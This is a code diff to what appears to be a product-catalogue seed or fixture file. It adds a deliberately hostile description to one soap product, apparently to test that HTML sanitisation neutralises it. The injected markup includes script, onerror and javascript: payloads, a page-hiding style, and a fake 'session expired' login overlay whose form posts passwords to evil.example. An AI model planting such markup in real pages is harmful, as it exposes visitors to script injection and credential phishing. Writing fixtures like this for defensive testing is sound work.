@@ -109,7 +109,19 @@ const ROWS_A: Row[] = [
   [1017, 'SP-DISF', 'Sparkle Disinfectant Spray', 'Cleaning', 'Disinfectants', 'Sparkle', '', '19 oz', 36.0, 22.0, 0.07, 'Case of 12', 4, 980, '2024-01-25T14:00:00'],
   [1018, 'EC-MULTI', 'EcoClean Multi-surface', 'Cleaning', 'Disinfectants', 'EcoClean', 'EcoClean Green', '32 oz', 28.0, 17.0, 0.07, 'Case of 6', 3, 540, '2024-07-04T09:00:00',
     { badge_name: 'Eco', badge_url: '/static/badges/eco.png' }],
-  [1019, 'SF-SOAP', 'SoftTouch Bar Soap', 'Personal Care', 'Soap', 'SoftTouch', '', '48 ct', 40.0, 26.0, 1, 'Case of 48', 2, 610, '2023-12-01T09:00:00'],
+  // A description written to take over the page: every trick must arrive harmless.
+  [1019, 'SF-SOAP', 'SoftTouch Bar Soap', 'Personal Care', 'Soap', 'SoftTouch', '', '48 ct', 40.0, 26.0, 1, 'Case of 48', 2, 610, '2023-12-01T09:00:00',
+    {
+      description_html:
+        '<p>Gentle <b>bar soap</b> for daily use.</p>' +
+        '<script>window.__hostileRan = true</script>' +
+        '<img src="/static/p/none.jpg" onerror="window.__hostileRan = true">' +
+        '<a href="javascript:window.__hostileRan = true">Read more</a>' +
+        '<style>body { visibility: hidden }</style>' +
+        '<div style="position:fixed;inset:0;z-index:99999;background:#fff">' +
+        '<form action="https://evil.example/steal"><p>Session expired, sign in again</p><input type="password" name="password"><button>Sign in</button></form>' +
+        '</div>',
+    }],
   [1020, 'SF-SHAM', 'SoftTouch Shampoo', 'Personal Care', 'Shampoo', 'SoftTouch', '', '', 30.0, 19.0, 1, 'Case of 6', 3, 820, '2024-08-10T09:00:00',
     { options: '[{"option":"Size","values":["12 oz","24 oz"]},{"option":"Scent","values":["Citrus","Mint"]}]' }],
   [1021, 'SF-LOT', 'SoftTouch Lotion', 'Personal Care', 'Lotion', 'SoftTouch', '', '16 oz', 33.0, 20.0, 1, 'Case of 6', 2, 390, '2024-08-11T09:00:00',
